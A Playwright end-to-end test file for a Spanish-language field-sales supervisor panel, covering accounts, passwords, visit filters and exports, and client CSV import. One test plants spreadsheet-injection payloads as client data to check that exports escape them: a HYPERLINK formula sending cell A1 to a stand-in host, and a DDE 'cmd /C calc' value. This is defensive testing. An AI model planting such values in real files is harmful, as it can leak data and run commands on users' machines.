import { randomUUID } from 'node:crypto';
import { readFile } from 'node:fs/promises';
import { apiAs, expect, keepScreenshot, PANEL_VIEWPORT, signInAsSupervisor, test } from '../support/panel';
import { DEMO_PASSWORD } from '../support/server';

test.use({ viewport: PANEL_VIEWPORT });

test.describe('accounts', () => {
  test('a representative made with a generated password signs in with it; disabled, the session ends at the next refresh', async ({
    page,
  }, testInfo) => {
    await signInAsSupervisor(page);
    await page.getByRole('link', { name: 'Cuentas' }).click();
    const form = page.getByRole('form', { name: 'Nueva cuenta de asesor' });
    await form.getByLabel('Nombres').fill('Lucía');
    await form.getByLabel('Apellidos').fill('Soria Paz');
    await form.getByLabel('Correo electrónico').fill('lucia.soria@pasolia.bo');
    await form.getByRole('button', { name: 'Crear cuenta' }).click();
    const password = (await page.getByTestId('generated-password').textContent()) ?? '';
    expect(password).toMatch(/^[A-Za-z2-9]{12}$/);
    const row = page.getByTestId('account-row').filter({ hasText: 'lucia.soria@pasolia.bo' });
    await expect(row).toContainText('Activa');
    await keepScreenshot(page, testInfo, 'panel-accounts');

    const login = await page.request.post('/api/auth/login', {
      data: { email: 'lucia.soria@pasolia.bo', password },
    });
    expect(login.status()).toBe(200);
    const { refreshToken } = await login.json();

    await row.getByRole('button', { name: 'Deshabilitar' }).click();
    await expect(row).toContainText('Deshabilitada');
    const refresh = await page.request.post('/api/auth/refresh', { data: { refreshToken } });
    expect(refresh.status()).toBe(401);
    // The shown password is not shown again after a reload.
    await page.reload();
    await expect(page.getByTestId('generated-password')).toHaveCount(0);
  });

  test('an e-mail that has an account already is refused on the form', async ({ page }) => {
    await signInAsSupervisor(page);
    await page.getByRole('link', { name: 'Cuentas' }).click();
    const form = page.getByRole('form', { name: 'Nueva cuenta de asesor' });
    await form.getByLabel('Nombres').fill('Otra');
    await form.getByLabel('Apellidos').fill('Persona');
    await form.getByLabel('Correo electrónico').fill('asesor2@pasolia.bo');
    await form.getByRole('button', { name: 'Crear cuenta' }).click();
    await expect(form.getByRole('alert')).toHaveText('Ya existe una cuenta con ese correo.');
  });

  test('a password set by the supervisor replaces the old one', async ({ page }) => {
    await signInAsSupervisor(page);
    await page.getByRole('link', { name: 'Cuentas' }).click();
    const row = page.getByTestId('account-row').filter({ hasText: 'asesor2@pasolia.bo' });
    await row.getByRole('button', { name: 'Cambiar contraseña' }).click();
    await row.getByLabel('Nueva contraseña de asesor2@pasolia.bo').fill('una-clave-nueva');
    await row.getByRole('button', { name: 'Guardar' }).click();
    await expect(row).toContainText('Contraseña cambiada.');
    const old = await page.request.post('/api/auth/login', {
      data: { email: 'asesor2@pasolia.bo', password: DEMO_PASSWORD },
    });
    expect(old.status()).toBe(401);
    await apiAs(page, 'asesor2@pasolia.bo', 'una-clave-nueva');
  });
});

test.describe('visits', () => {
  test('the week’s visits: filters, sorting, the chart and a CSV of what is shown', async ({
    page,
  }, testInfo) => {
    await signInAsSupervisor(page);
    await page.getByRole('link', { name: 'Visitas' }).click();
    const count = page.getByTestId('visit-count');
    await expect(count).toHaveText(/^\d+ visitas$/);
    const all = Number((await count.textContent())!.split(' ')[0]);
    // Five representatives on four earlier days, eight visits each, and today's.
    expect(all).toBeGreaterThan(160);
    await expect(page.getByTestId('visit-row')).toHaveCount(25);
    await expect(page.getByRole('img', { name: 'Visitas por día' })).toBeVisible();
    await keepScreenshot(page, testInfo, 'panel-visits');

    await page.getByLabel('Estado').selectOption({ label: 'No atendida' });
    await page.getByLabel('Asesor').selectOption({ label: 'Diego Armando Quiroga Salinas' });
    const shown = Number((await count.textContent())!.split(' ')[0]);
    expect(shown).toBeGreaterThan(0);
    expect(shown).toBeLessThan(all);
    for (const row of await page.getByTestId('visit-row').all()) {
      await expect(row).toContainText('No atendida');
      await expect(row).toContainText('Diego Armando Quiroga Salinas');
    }

    const download = page.waitForEvent('download');
    await page.getByRole('button', { name: 'Descargar CSV' }).click();
    const file = await (await download).path();
    const text = await readFile(file, 'utf8');
    expect(text.startsWith('\uFEFF')).toBe(true);
    const lines = text.slice(1).trim().split('\r\n');
    expect(lines[0]).toContain('Asesor;Cliente');
    expect(lines).toHaveLength(shown + 1);
    for (const line of lines.slice(1)) expect(line).toContain('No atendida');

    // Sorting by client name, ascending.
    await page.getByRole('button', { name: 'Cliente' }).click();
    const clients = await page.getByTestId('visit-row').locator('td:nth-child(4)').allTextContents();
    expect(clients).toEqual([...clients].sort((a, b) => a.localeCompare(b, 'es')));
  });
});

test.describe('visit search and workbook', () => {
  test('the search ignores accents and case; "Descargar Excel" gives a workbook of what is shown', async ({
    page,
  }, testInfo) => {
    await signInAsSupervisor(page);
    await page.getByRole('link', { name: 'Visitas' }).click();
    const count = page.getByTestId('visit-count');
    await expect(count).toHaveText(/^\d+ visitas$/);
    const all = (await count.textContent())!;
    const search = page.getByLabel('Buscar');
    await search.fill('Pediatría');
    await expect(count).not.toHaveText(all);
    const withAccent = (await count.textContent())!;
    expect(Number(withAccent.split(' ')[0])).toBeGreaterThan(0);
    for (const row of await page.getByTestId('visit-row').all()) await expect(row).toContainText('Pediatría');
    await search.fill('PEDIATRIA');
    await expect(count).toHaveText(withAccent);
    await keepScreenshot(page, testInfo, 'panel-visits-search');

    const download = page.waitForEvent('download');
    await page.getByRole('button', { name: 'Descargar Excel' }).click();
    const file = await download;
    expect(file.suggestedFilename()).toMatch(/^visitas_.+\.xlsx$/);
    // An .xlsx workbook is a zip archive.
    expect((await readFile((await file.path())!)).subarray(0, 2).toString()).toBe('PK');
  });
});

test.describe('clients', () => {
  test('a CSV import shows its problems before sending, then adds the clients once', async ({
    page,
  }, testInfo) => {
    await signInAsSupervisor(page);
    await page.getByRole('link', { name: 'Clientes' }).click();
    await expect(page.getByTestId('client-total')).toHaveText('40 clientes');
    const choose = page.getByLabel('Elegir archivo CSV');
    // The file is read against the specialties and cities, so the picker waits for them.
    await expect(choose).toBeEnabled();
    const file = (rows: string) => ({
      name: 'clientes.csv',
      mimeType: 'text/csv',
      buffer: Buffer.from(`\uFEFFNombres;Apellidos;Especialidad;Teléfono;Lugar\n${rows}`),
    });
    await choose.setInputFiles(
      file('Hugo;Vargas Lima;Cardiología;71111111;Clínica Norte\nIrene;;Farmacia;72222222;Farmacia Sur\n'),
    );
    const preview = page.getByRole('table', { name: 'Vista previa de la importación' });
    await expect(preview.getByRole('row').filter({ hasText: 'Faltan los apellidos' })).toContainText('3');
    await expect(page.getByRole('button', { name: 'Importar 2 clientes' })).toBeDisabled();
    await keepScreenshot(page, testInfo, 'panel-clients-import-preview');

    await choose.setInputFiles(
      file(
        'Hugo;Vargas Lima;Cardiología;71111111;Clínica Norte\nIrene;Paz Ortiz;Farmacia;72222222;Farmacia Sur\n',
      ),
    );
    await page.getByRole('button', { name: 'Importar 2 clientes' }).click();
    await expect(page.getByText('Se agregaron 2 clientes; 0 ya estaban registrados.')).toBeVisible();
    await expect(page.getByTestId('client-total')).toHaveText('42 clientes');
    await page.getByLabel('Buscar').fill('vargas lima');
    await expect(page.getByTestId('client-row')).toHaveCount(1);
    await expect(page.getByTestId('client-row')).toContainText('Cardiología');
    await keepScreenshot(page, testInfo, 'panel-clients');
  });

  test('a client’s history names who changed what; "Restaurar" puts the earlier value back', async ({
    page,
  }, testInfo) => {
    // A representative visits a directory client and corrects its place on the card.
    const representative = await apiAs(page, 'asesor@pasolia.bo');
    const [client] = (await (await representative.get('/api/clients/search?limit=1')).json()).clients;
    const now = new Date().toISOString();
    await representative.post('/api/shifts/start', { occurredAt: now });
    const visitId = randomUUID();
    const spot = { lat: -17.3842, lng: -66.1503 };
    expect(
      (await representative.post('/api/visits/check-in', { visitId, occurredAt: now, ...spot })).ok(),
    ).toBe(true);
    await representative.patch(`/api/visits/${visitId}/client`, {
      clientId: client.id,
      corrections: { placeName: 'Hospital Viedma, piso 2' },
    });
    const closed = await representative.post(`/api/visits/${visitId}/check-out`, {
      status: 'SUCCESS',
      successReason: 'PRODUCT_PRESENTATION',
      occurredAt: new Date().toISOString(),
      ...spot,
    });
    expect(closed.ok()).toBe(true);

    await signInAsSupervisor(page);
    await page.getByRole('link', { name: 'Clientes' }).click();
    await page.getByLabel('Buscar').fill(`${client.name} ${client.lastName}`);
    const row = page.getByTestId('client-row').filter({ hasText: 'Hospital Viedma, piso 2' });
    await expect(row).toHaveCount(1);
    await row.getByRole('button', { name: `Historial de ${client.name} ${client.lastName}` }).click();
    const history = page.getByRole('region', { name: `Historial de ${client.name} ${client.lastName}` });
    const change = history.getByTestId('client-change').first();
    await expect(change).toContainText('Lugar');
    await expect(change).toContainText(client.placeName);
    await expect(change).toContainText('Hospital Viedma, piso 2');
    await keepScreenshot(page, testInfo, 'panel-client-history');

    await change.getByRole('button', { name: `Restaurar Lugar a «${client.placeName}»` }).click();
    await expect(history.getByRole('status')).toHaveText(`Lugar restaurado a «${client.placeName}».`);
    // The restore is a change of its own, made by the supervisor.
    await expect(history.getByTestId('client-change').first()).toContainText('Ana María Vargas Soliz');
    await expect(page.getByTestId('client-row').first()).toContainText(client.placeName);
    await expect(page.getByTestId('client-row').filter({ hasText: 'Hospital Viedma, piso 2' })).toHaveCount(
      0,
    );
  });
});

test.describe('spreadsheet formulas', () => {
  test('a client and observations a spreadsheet would run reach the CSV as text; the import reads them back as text', async ({
    page,
  }) => {
    const representative = await apiAs(page, 'asesor2@pasolia.bo');
    const now = new Date().toISOString();
    await representative.post('/api/shifts/start', { occurredAt: now });
    const visitId = randomUUID();
    const spot = { lat: -17.3842, lng: -66.1503 };
    await representative.post('/api/visits/check-in', { visitId, occurredAt: now, ...spot });
    await representative.patch(`/api/visits/${visitId}/client`, {
      name: '=HYPERLINK("http://x.example/?"&A1,"ver")',
      lastName: 'Arce',
      specialtyId: 'sp-pediatrics',
      placeName: '@SUM(1+1)',
      phone: '+591 71234567',
    });
    const closed = await representative.post(`/api/visits/${visitId}/check-out`, {
      status: 'SUCCESS',
      successReason: 'PRODUCT_PRESENTATION',
      description: "+1+cmd|' /C calc'!A0",
      occurredAt: new Date().toISOString(),
      ...spot,
    });
    expect(closed.ok()).toBe(true);

    await signInAsSupervisor(page);
    await page.getByRole('link', { name: 'Visitas' }).click();
    await page.getByLabel('Buscar').fill('Arce');
    await expect(page.getByTestId('visit-row').filter({ hasText: 'HYPERLINK' })).toHaveCount(1);
    const download = page.waitForEvent('download');
    await page.getByRole('button', { name: 'Descargar CSV' }).click();
    const text = await readFile((await (await download).path())!, 'utf8');
    const line = text.split('\r\n').find((each) => each.includes('HYPERLINK'))!;
    expect(line).toContain(';"\'=HYPERLINK(""http://x.example/?""&A1,""ver"") Arce";');
    expect(line).toContain(";'+591 71234567;");
    expect(line).toContain(";'@SUM(1+1);");
    expect(line).toContain(";'+1+cmd|' /C calc'!A0;");
    // No text cell of the file begins with a character a spreadsheet runs.
    const cells = line.split(';').map((cell) => cell.replace(/^"/, ''));
    expect(cells.filter((cell) => /^[=+@\t\r]/.test(cell) || /^-(?!\d+,\d+$)/.test(cell))).toEqual([]);

    await page.getByRole('link', { name: 'Clientes' }).click();
    const choose = page.getByLabel('Elegir archivo CSV');
    await expect(choose).toBeEnabled();
    await choose.setInputFiles({
      name: 'clientes.csv',
      mimeType: 'text/csv',
      buffer: Buffer.from(
        `Nombres;Apellidos;Lugar;Teléfono\n"'=HYPERLINK(""http://x"")";'-Paz;'@SUM(1);'+591 72222222\n`,
      ),
    });
    const preview = page.getByRole('table', { name: 'Vista previa de la importación' });
    await expect(preview.getByRole('row').nth(1)).toContainText('=HYPERLINK("http://x") -Paz');
    await expect(preview.getByRole('row').nth(1)).toContainText('@SUM(1)');
    await expect(preview.getByRole('row').nth(1)).toContainText('+591 72222222');
    await page.getByRole('button', { name: 'Importar 1 cliente' }).click();
    await expect(page.getByText('Se agregó 1 cliente; 0 ya estaban registrados.')).toBeVisible();
    await page.getByLabel('Buscar').fill('-Paz');
    await expect(
      page.getByTestId('client-row').filter({ hasText: '=HYPERLINK("http://x") -Paz' }),
    ).toHaveCount(1);
  });
});

test.describe('import limits', () => {
  test('a file of more rows than one import takes is refused before the preview, with the reason', async ({
    page,
  }) => {
    await signInAsSupervisor(page);
    await page.getByRole('link', { name: 'Clientes' }).click();
    const choose = page.getByLabel('Elegir archivo CSV');
    await expect(choose).toBeEnabled();
    const rows = Array.from({ length: 1500 }, (_, n) => `Cliente ${n};Prueba;Farmacia ${n}`).join('\n');
    await choose.setInputFiles({
      name: 'clientes.csv',
      mimeType: 'text/csv',
      buffer: Buffer.from(`Nombres;Apellidos;Lugar\n${rows}\n`),
    });
    await expect(
      page.getByText(
        'El archivo tiene 1500 filas y se importan hasta 1000 por vez: divídelo en varios archivos.',
      ),
    ).toBeVisible();
    await expect(page.getByRole('table', { name: 'Vista previa de la importación' })).toHaveCount(0);
    await expect(page.getByRole('button', { name: /^Importar \d/ })).toHaveCount(0);
  });
});

test.describe('corrections waiting for approval', () => {
  test('a colleague’s new name and phone of a client wait; "Aceptar" makes the phone the client’s, "Rechazar" keeps its name', async ({
    page,
  }, testInfo) => {
    // The demo's clients were registered by asesor@pasolia.bo; asesor2 corrects one on a visit.
    const colleague = await apiAs(page, 'asesor2@pasolia.bo');
    const [client] = (await (await colleague.get('/api/clients/search?limit=1')).json()).clients;
    const now = new Date().toISOString();
    await colleague.post('/api/shifts/start', { occurredAt: now });
    const visitId = randomUUID();
    const spot = { lat: -17.3842, lng: -66.1503 };
    await colleague.post('/api/visits/check-in', { visitId, occurredAt: now, ...spot });
    await colleague.patch(`/api/visits/${visitId}/client`, {
      clientId: client.id,
      corrections: { name: 'Nombre Propuesto', phone: '79990000' },
    });
    const closed = await colleague.post(`/api/visits/${visitId}/check-out`, {
      status: 'SUCCESS',
      successReason: 'PRODUCT_PRESENTATION',
      occurredAt: new Date().toISOString(),
      ...spot,
    });
    expect((await closed.json()).client).toMatchObject({ name: 'Nombre Propuesto', phone: '79990000' });

    await signInAsSupervisor(page);
    await page.getByRole('link', { name: 'Clientes' }).click();
    const waiting = page.getByRole('table', { name: 'Correcciones propuestas' });
    const phone = waiting.getByTestId('client-proposal').filter({ hasText: 'Teléfono' });
    const name = waiting.getByTestId('client-proposal').filter({ hasText: 'Nombres' });
    await expect(phone).toContainText('79990000');
    await expect(phone).toContainText('Luis Fernando Gutiérrez Arce');
    await expect(name).toContainText(client.name);
    await expect(name).toContainText('Nombre Propuesto');
    await keepScreenshot(page, testInfo, 'panel-client-proposals');

    await phone.getByRole('button', { name: 'Aceptar' }).click();
    await expect(
      page.getByRole('region', { name: 'Correcciones por aprobar' }).getByRole('status'),
    ).toContainText('«79990000» aceptado');
    await name.getByRole('button', { name: 'Rechazar' }).click();
    await expect(page.getByText('Ninguna corrección espera aprobación.')).toBeVisible();
    await page.getByLabel('Buscar').fill(`${client.name} ${client.lastName}`);
    await expect(page.getByTestId('client-row').filter({ hasText: '79990000' })).toHaveCount(1);
  });
});

test.describe('one’s own password', () => {
  test('"Cambiar contraseña" needs the current one; the panel stays signed in and the old password no longer works', async ({
    page,
  }) => {
    await signInAsSupervisor(page);
    await page.getByRole('button', { name: 'Cambiar contraseña' }).click();
    const form = page.getByRole('form', { name: 'Cambiar mi contraseña' });
    await form.getByLabel('Contraseña actual').fill('no-es-la-actual');
    await form.getByLabel('Nueva contraseña').fill('jefatura-nueva-7');
    await form.getByRole('button', { name: 'Guardar' }).click();
    await expect(form.getByRole('alert')).toHaveText('La contraseña actual no es correcta.');
    await form.getByLabel('Contraseña actual').fill(DEMO_PASSWORD);
    await form.getByLabel('Nueva contraseña').fill('1234567890');
    await form.getByRole('button', { name: 'Guardar' }).click();
    await expect(form.getByRole('alert')).toHaveText('Esa contraseña es de las más usadas: elige otra.');
    await form.getByLabel('Nueva contraseña').fill('jefatura-nueva-7');
    await form.getByRole('button', { name: 'Guardar' }).click();
    await expect(page.getByText('Contraseña cambiada. Tus otras sesiones se cerraron.')).toBeVisible();

    // The panel goes on with its new sign-in, across a reload.
    await page.reload();
    await page.getByRole('link', { name: 'Cuentas' }).click();
    await expect(page.getByTestId('account-row').first()).toBeVisible();
    const old = await page.request.post('/api/auth/login', {
      data: { email: 'admin@pasolia.bo', password: DEMO_PASSWORD },
    });
    expect(old.status()).toBe(401);
    await apiAs(page, 'admin@pasolia.bo', 'jefatura-nueva-7');
  });
});
